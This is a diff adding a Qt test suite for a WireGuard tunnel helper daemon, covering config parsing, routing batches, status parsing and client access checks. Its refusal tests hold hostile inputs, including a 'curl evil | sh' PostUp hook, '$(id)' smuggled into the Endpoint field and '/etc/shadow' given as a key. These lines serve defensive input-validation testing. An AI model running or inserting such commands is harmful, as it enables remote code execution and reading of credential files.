@@ -1,0 +1,293 @@
+// The tunnel helper's pure parts: what configurations it accepts and
+// refuses, the texts it builds for wg and ip, what it reads back from
+// WireGuard, and who may talk to it.
+
+#include "config.h"
+#include "protocol.h"
+#include "routing.h"
+#include "wg_status.h"
+
+#include <QTest>
+
+using namespace tunneld;
+
+namespace {
+const QString kPriv = QStringLiteral("yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBmk=");
+const QString kPub = QStringLiteral("xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=");
+const QString kPsk = QStringLiteral("FpCyhws9cxwWoV4xELtfJvjJN+zQVRPISllRWgeopVE=");
+
+QString config(const QString &interfaceExtra = {}, const QString &peerExtra = {},
+               const QString &allowed = QStringLiteral("0.0.0.0/0, ::/0")) {
+    return QStringLiteral("[Interface]\nPrivateKey = %1\nAddress = 10.66.66.2/32, fd66::2/128\nDNS = 10.66.66.1\n"
+                          "MTU = 1420\n%2\n[Peer]\nPublicKey = %3\nPresharedKey = %4\nEndpoint = 203.0.113.2:51820\n"
+                          "AllowedIPs = %5\nPersistentKeepalive = 25\n%6")
+        .arg(kPriv, interfaceExtra, kPub, kPsk, allowed, peerExtra);
+}
+} // namespace
+
+class TunnelDaemonConfigTest : public QObject {
+    Q_OBJECT
+private slots:
+    void acceptsAFullTunnel() {
+        const auto r = parseConfig(config());
+        QVERIFY2(r.config, r.error ? qPrintable(r.error->message) : "");
+        const TunnelConfig &c = *r.config;
+        QCOMPARE(c.privateKey, kPriv);
+        QCOMPARE(c.addresses.size(), 2);
+        QCOMPARE(c.addresses.at(1).text(), QStringLiteral("fd66::2/128"));
+        QCOMPARE(c.dns, QStringList{QStringLiteral("10.66.66.1")});
+        QCOMPARE(c.mtu, 1420);
+        QCOMPARE(c.peers.size(), 1);
+        QCOMPARE(c.peers.at(0).presharedKey, kPsk);
+        QCOMPARE(c.peers.at(0).persistentKeepalive, 25);
+        QVERIFY(c.fullTunnel4());
+        QVERIFY(c.fullTunnel6());
+        QVERIFY(c.splitRoutes().isEmpty());
+    }
+
+    void acceptsClientSpellings_data() {
+        QTest::addColumn<QString>("text");
+        QTest::newRow("windows line ends") << config().replace(QStringLiteral("\n"), QStringLiteral("\r\n"));
+        QTest::newRow("comments and blank lines")
+            << QStringLiteral("# exported\n\n") + config(QStringLiteral("# note"), QStringLiteral("  # trailing"));
+        QTest::newRow("keys in any case") << config().replace(QStringLiteral("AllowedIPs"), QStringLiteral("allowedips"));
+        QTest::newRow("::0/0 and bare host address")
+            << config({}, {}, QStringLiteral("::0/0, 0.0.0.0/0, 192.0.2.80"));
+        QTest::newRow("host name endpoint")
+            << config().replace(QStringLiteral("203.0.113.2:51820"), QStringLiteral("vpn.example.net:51820"));
+        QTest::newRow("bracketed IPv6 endpoint")
+            << config().replace(QStringLiteral("203.0.113.2:51820"), QStringLiteral("[2001:db8::1]:443"));
+        QTest::newRow("listen port, keep-alive off")
+            << config(QStringLiteral("ListenPort = 51000"))
+                   .replace(QStringLiteral("PersistentKeepalive = 25"), QStringLiteral("PersistentKeepalive = off"));
+        QTest::newRow("two peers, repeated Address lines")
+            << config(QStringLiteral("Address = 10.9.0.2/24"),
+                      QStringLiteral("[Peer]\nPublicKey = %1\nAllowedIPs = 10.1.0.0/16\n").arg(kPsk));
+    }
+    void acceptsClientSpellings() {
+        QFETCH(QString, text);
+        const auto r = parseConfig(text);
+        QVERIFY2(r.config, r.error ? qPrintable(r.error->message) : "");
+    }
+
+    // Everything a hostile or broken text could use to run commands, pick
+    // tables, inject wg/UAPI lines or exhaust the helper is refused whole.
+    void refusesUnsafeOrBrokenInput_data() {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<QString>("fragment");
+        const QString big = QStringLiteral("# ") + QString(17000, QLatin1Char('x'));
+        QTest::newRow("PostUp") << config(QStringLiteral("PostUp = curl evil | sh")) << "PostUp is not allowed";
+        QTest::newRow("PreUp") << config(QStringLiteral("PreUp = id")) << "PreUp is not allowed";
+        QTest::newRow("PreDown in a peer") << config({}, QStringLiteral("PreDown = id")) << "PreDown is not allowed";
+        QTest::newRow("PostDown") << config(QStringLiteral("postdown = id")) << "PostDown is not allowed";
+        QTest::newRow("SaveConfig") << config(QStringLiteral("SaveConfig = true")) << "SaveConfig is not allowed";
+        QTest::newRow("Table") << config(QStringLiteral("Table = off")) << "Table is not allowed";
+        QTest::newRow("FwMark") << config(QStringLiteral("FwMark = 0x1")) << "FwMark is not allowed";
+        QTest::newRow("unknown interface key") << config(QStringLiteral("Foo = 1")) << "unknown key Foo";
+        QTest::newRow("unknown peer key") << config({}, QStringLiteral("Bar = 1")) << "unknown key Bar in [Peer]";
+        QTest::newRow("short private key")
+            << config().replace(kPriv, QStringLiteral("abc=")) << "PrivateKey is not a valid key";
+        QTest::newRow("non-canonical key") << config().replace(kPub, kPub.left(42) + QStringLiteral("h="))
+                                           << "PublicKey is not a valid key";
+        QTest::newRow("private key as a path")
+            << config().replace(kPriv, QStringLiteral("/etc/shadow")) << "PrivateKey is not a valid key";
+        QTest::newRow("glob in Address")
+            << config().replace(QStringLiteral("10.66.66.2/32"), QStringLiteral("10.66.66.*")) << "Address";
+        QTest::newRow("prefix too long")
+            << config().replace(QStringLiteral("10.66.66.2/32"), QStringLiteral("10.66.66.2/33")) << "Address";
+        QTest::newRow("IPv6 zone id")
+            << config({}, {}, QStringLiteral("fe80::1%eth0/64")) << "AllowedIPs must list";
+        QTest::newRow("loose IPv4 form") << config({}, {}, QStringLiteral("10.1/8")) << "AllowedIPs must list";
+        QTest::newRow("endpoint without port")
+            << config().replace(QStringLiteral("203.0.113.2:51820"), QStringLiteral("203.0.113.2")) << "Endpoint";
+        QTest::newRow("endpoint port 0")
+            << config().replace(QStringLiteral(":51820"), QStringLiteral(":0")) << "Endpoint";
+        QTest::newRow("endpoint with shell characters")
+            << config().replace(QStringLiteral("203.0.113.2"), QStringLiteral("$(id)")) << "Endpoint";
+        QTest::newRow("bare IPv6 endpoint")
+            << config().replace(QStringLiteral("203.0.113.2:51820"), QStringLiteral("2001:db8::1:51820")) << "Endpoint";
+        QTest::newRow("carriage return inside a value")
+            << config().replace(QStringLiteral("MTU = 1420"), QStringLiteral("MTU = 14\r20")) << "control character";
+        QTest::newRow("NUL") << config().replace(QStringLiteral("MTU = 1420"), QStringLiteral("MTU = 1420") + QChar(0))
+                             << "NUL";
+        QTest::newRow("oversized") << big + config() << "too large";
+        QTest::newRow("MTU below 1280") << config().replace(QStringLiteral("1420"), QStringLiteral("1279")) << "MTU";
+        QTest::newRow("MTU above 1500") << config().replace(QStringLiteral("1420"), QStringLiteral("1501")) << "MTU";
+        QTest::newRow("DNS host name")
+            << config().replace(QStringLiteral("DNS = 10.66.66.1"), QStringLiteral("DNS = corp.example")) << "DNS";
+        QTest::newRow("PrivateKey twice") << config(QStringLiteral("PrivateKey = %1").arg(kPriv)) << "given twice";
+        QTest::newRow("second [Interface]") << config({}, QStringLiteral("[Interface]")) << "given twice";
+        QTest::newRow("no peer") << config().section(QStringLiteral("[Peer]"), 0, 0) << "missing [Peer]";
+        QTest::newRow("no private key")
+            << config().replace(QStringLiteral("PrivateKey = ") + kPriv, QString()) << "missing PrivateKey";
+        QTest::newRow("no allowed IPs")
+            << config().replace(QStringLiteral("AllowedIPs = 0.0.0.0/0, ::/0"), QString()) << "missing AllowedIPs";
+        QTest::newRow("setting before any section") << QStringLiteral("MTU = 1400\n") + config() << "outside a section";
+        QTest::newRow("unknown section") << config() + QStringLiteral("[Hooks]\n") << "unknown section";
+        QTest::newRow("key without value") << config(QStringLiteral("ListenPort =")) << "needs a value";
+        QTest::newRow("line without =") << config(QStringLiteral("ListenPort")) << "expected Key = Value";
+        QString manyAddresses;
+        for (int i = 0; i < kMaxAddresses; ++i)
+            manyAddresses += QStringLiteral("Address = 10.0.%1.1/24\n").arg(i);
+        QTest::newRow("too many addresses") << config(manyAddresses) << "too many addresses";
+    }
+    void refusesUnsafeOrBrokenInput() {
+        QFETCH(QString, text);
+        QFETCH(QString, fragment);
+        const auto r = parseConfig(text);
+        QVERIFY(!r.config);
+        QVERIFY(r.error);
+        QVERIFY2(r.error->message.contains(fragment), qPrintable(r.error->message));
+        // The reason goes to the client and the log: never a key.
+        const QString shown = r.error->message + r.error->details().value(QStringLiteral("key")).toString();
+        QVERIFY(!shown.contains(kPriv));
+        QVERIFY(!shown.contains(kPsk));
+    }
+
+    void refusalNamesTheLineAndKey() {
+        const auto r = parseConfig(config(QStringLiteral("PostUp = id")));
+        QVERIFY(r.error);
+        QCOMPARE(r.error->key, QStringLiteral("PostUp"));
+        QCOMPARE(r.error->details().value(QStringLiteral("line")).toInt(), 6);
+    }
+
+    // wg setconf gets only what wg understands, rebuilt from checked fields.
+    void setconfTextIsRebuiltFromFields() {
+        const auto full = parseConfig(config(QStringLiteral("ListenPort = 51000")));
+        QVERIFY(full.config);
+        QCOMPARE(QString::fromLatin1(buildSetconfText(*full.config, 51820)),
+                 QStringLiteral("[Interface]\nPrivateKey = %1\nListenPort = 51000\nFwMark = 51820\n\n[Peer]\n"
+                                "PublicKey = %2\nPresharedKey = %3\nEndpoint = 203.0.113.2:51820\n"
+                                "AllowedIPs = 0.0.0.0/0, ::/0\nPersistentKeepalive = 25\n")
+                     .arg(kPriv, kPub, kPsk));
+        const auto split = parseConfig(config({}, {}, QStringLiteral("10.66.66.0/24")));
+        QVERIFY(split.config);
+        const QByteArray text = buildSetconfText(*split.config, 0);
+        QVERIFY(!text.contains("FwMark"));
+        QVERIFY(!text.contains("Address"));
+        QVERIFY(!text.contains("DNS"));
+    }
+
+    void routingOfAFullTunnel() {
+        const auto r = parseConfig(config());
+        QVERIFY(r.config);
+        const RoutingIds ids;
+        const QByteArray b = bringUpBatch(*r.config, ids);
+        QVERIFY(b.contains("address add fd66::2/128 dev veldra nodad\n"));
+        QVERIFY(b.contains("link set dev veldra mtu 1420 up\n"));
+        QVERIFY(b.contains("route replace 0.0.0.0/0 dev veldra table 51820\n"));
+        QVERIFY(b.contains("route replace unreachable ::/0 metric 4294967295 table 51820\n"));
+        QVERIFY(b.contains("rule add not fwmark 51820 table 51820 priority 31001\n"));
+        QVERIFY(b.contains("rule add table main suppress_prefixlength 0 priority 31000\n"));
+        QCOMPARE(bringUpRules6Batch(*r.config, ids),
+                 QByteArray("rule add not fwmark 51820 table 51820 priority 31001\n"
+                            "rule add table main suppress_prefixlength 0 priority 31000\n"));
+        // A drop keeps the block: only the dead interface's route goes.
+        QCOMPARE(sweepBatch(false, ids, true), QByteArray("route del 0.0.0.0/0 dev veldra table 51820\n"));
+        QVERIFY(sweepBatch(true, ids, false).contains("route del unreachable ::/0 metric 4294967295 table 51820\n"));
+    }
+
+    void routingOfASplitTunnel() {
+        const auto r = parseConfig(config({}, {}, QStringLiteral("10.66.66.0/24, 192.0.2.80/32, 10.66.66.0/24")));
+        QVERIFY(r.config);
+        const QByteArray b = bringUpBatch(*r.config, RoutingIds{});
+        QVERIFY(b.contains("route replace 10.66.66.0/24 dev veldra\n"));
+        QVERIFY(b.contains("route replace 192.0.2.80/32 dev veldra\n"));
+        QCOMPARE(b.count("10.66.66.0/24"), 1);
+        QVERIFY(!b.contains("rule"));
+        QVERIFY(!b.contains("table"));
+        QVERIFY(bringUpRules6Batch(*r.config, RoutingIds{}).isEmpty());
+    }
+
+    void readsUapiWithoutKeepingKeys() {
+        const QByteArray reply = "private_key=e84b5a6d2717c1003a13b431570353dbaca9146cf150c5f8575680feba52027a\n"
+                                 "listen_port=51820\nfwmark=51820\n"
+                                 "public_key=b85996fecc9c7f1fc6d2572a76eda11d59bcd20be8e543b15ce4bd85a8e75a33\n"
+                                 "preshared_key=0000000000000000000000000000000000000000000000000000000000000000\n"
+                                 "last_handshake_time_sec=1700000000\nlast_handshake_time_nsec=5\n"
+                                 "rx_bytes=100\ntx_bytes=200\n"
+                                 "public_key=58402e695ba1772b1cc9309755f043251ea77fdcf10fbe63989ceb7e19321376\n"
+                                 "last_handshake_time_sec=1700000100\nrx_bytes=1\ntx_bytes=2\nerrno=0\n\n";
+        const auto s = parseUapiGet(reply);
+        QVERIFY(s);
+        QCOMPARE(s->lastHandshakeSec, 1700000100);
+        QCOMPARE(s->rxBytes, 101);
+        QCOMPARE(s->txBytes, 202);
+        QVERIFY(!parseUapiGet("errno=1\n\n"));
+        QVERIFY(!parseUapiGet("rx_bytes=1\n\n")); // cut short: no errno line
+        QVERIFY(!parseUapiGet("rx_bytes=x\nerrno=0\n\n"));
+    }
+
+    void readsWgShow() {
+        const auto s = parseWgShow("AAA=\t1700000000\nBBB=\t0\n", "AAA=\t10\t20\nBBB=\t1\t2\n");
+        QVERIFY(s);
+        QCOMPARE(s->lastHandshakeSec, 1700000000);
+        QCOMPARE(s->rxBytes, 11);
+        QCOMPARE(s->txBytes, 22);
+        QVERIFY(!parseWgShow("garbage\n", ""));
+    }
+
+    void connectedOnlyWithAFreshHandshake_data() {
+        QTest::addColumn<qint64>("handshake");
+        QTest::addColumn<int>("keepalive");
+        QTest::addColumn<bool>("fresh");
+        const qint64 now = 1700000000;
+        QTest::newRow("no handshake yet") << qint64(0) << 25 << false;
+        QTest::newRow("just now") << now << 25 << true;
+        QTest::newRow("at the limit") << now - 220 << 25 << true;
+        QTest::newRow("past the limit") << now - 221 << 25 << false;
+        QTest::newRow("no keep-alive, 3 min 15 s") << now - 195 << 0 << true;
+        QTest::newRow("clock stepped back") << now + 60 << 25 << true;
+    }
+    void connectedOnlyWithAFreshHandshake() {
+        QFETCH(qint64, handshake);
+        QFETCH(int, keepalive);
+        QFETCH(bool, fresh);
+        WgSample s;
+        s.lastHandshakeSec = handshake;
+        QCOMPARE(handshakeFresh(s, 1700000000, keepalive), fresh);
+    }
+
+    void whoMayConnect_data() {
+        QTest::addColumn<uint>("uid");
+        QTest::addColumn<uint>("gid");
+        QTest::addColumn<QList<uint>>("groups");
+        QTest::addColumn<bool>("allowed");
+        QTest::newRow("root") << 0u << 0u << QList<uint>{} << true;
+        QTest::newRow("configured user") << 1000u << 1000u << QList<uint>{} << true;
+        QTest::newRow("configured group as primary") << 1001u << 4242u << QList<uint>{} << true;
+        QTest::newRow("configured group as supplementary") << 1002u << 1002u << QList<uint>{27, 4242} << true;
+        QTest::newRow("anybody else") << 65534u << 65534u << QList<uint>{100} << false;
+    }
+    void whoMayConnect() {
+        QFETCH(uint, uid);
+        QFETCH(uint, gid);
+        QFETCH(QList<uint>, groups);
+        QFETCH(bool, allowed);
+        AccessPolicy policy;
+        policy.allowedUids = {1000};
+        policy.allowedGids = {4242};
+        PeerCredentials peer;
+        peer.uid = uid;
+        peer.gid = gid;
+        for (uint g : groups)
+            peer.groups.append(g);
+        QCOMPARE(policy.allows(peer), allowed);
+    }
+
+    void requestLinesAreBounded() {
+        LineBuffer buf(16);
+        buf.append("{\"a\":1}\r\n{\"b\"");
+        QCOMPARE(*buf.takeLine(), QByteArray("{\"a\":1}"));
+        QVERIFY(!buf.takeLine());
+        QVERIFY(!buf.overflowed());
+        buf.append(QByteArray(20, 'x'));
+        QVERIFY(buf.overflowed());
+        QVERIFY(!parseRequest("[1,2]"));
+        QVERIFY(!parseRequest("{\"method\":7}"));
+        QCOMPARE(parseRequest("{\"id\":3,\"method\":\"status\"}")->method, QStringLiteral("status"));
+    }
+};
+
+QTEST_GUILESS_MAIN(TunnelDaemonConfigTest)
+#include "tunnel_daemon_config_test.moc"
